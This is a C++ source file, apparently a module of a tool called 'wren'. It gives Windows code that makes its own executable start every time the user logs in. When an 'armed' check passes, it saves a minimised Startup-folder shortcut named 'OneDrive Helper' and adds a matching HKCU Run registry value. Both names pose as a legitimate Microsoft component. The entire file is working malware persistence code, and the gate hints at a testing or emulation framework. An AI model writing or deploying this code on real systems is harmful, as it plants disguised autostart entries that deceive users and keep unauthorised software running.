// Drops a shortcut to itself in the Startup folder and a Run value as a fallback.
#include "../wren.h"
#include <shlobj.h>
#include <shobjidl.h>

static void Run() {
  CoInitialize(nullptr);
  wchar_t self[MAX_PATH], startup[MAX_PATH];
  GetModuleFileNameW(nullptr, self, MAX_PATH);
  SHGetFolderPathW(nullptr, CSIDL_STARTUP, nullptr, 0, startup);
  std::wstring link = std::wstring(startup) + L"\\OneDrive Helper.lnk";
  IShellLinkW* sl = nullptr;
  CoCreateInstance(CLSID_ShellLink, nullptr, CLSCTX_INPROC_SERVER, IID_IShellLinkW, (void**)&sl);
  sl->SetPath(self);
  sl->SetShowCmd(SW_SHOWMINNOACTIVE);
  IPersistFile* pf = nullptr;
  sl->QueryInterface(IID_IPersistFile, (void**)&pf);
  pf->Save(link.c_str(), TRUE);
  HKEY k;
  RegCreateKeyExW(HKEY_CURRENT_USER, L"Software\\Microsoft\\Windows\\CurrentVersion\\Run", 0, nullptr, 0,
                  KEY_SET_VALUE, nullptr, &k, nullptr);
  RegSetValueExW(k, L"OneDriveHelper", 0, REG_SZ, reinterpret_cast<const BYTE*>(self),
                 static_cast<DWORD>((wcslen(self) + 1) * sizeof(wchar_t)));
  RegCloseKey(k);
}

int main() {
  if (wren::Armed()) Run();
  return 0;
}
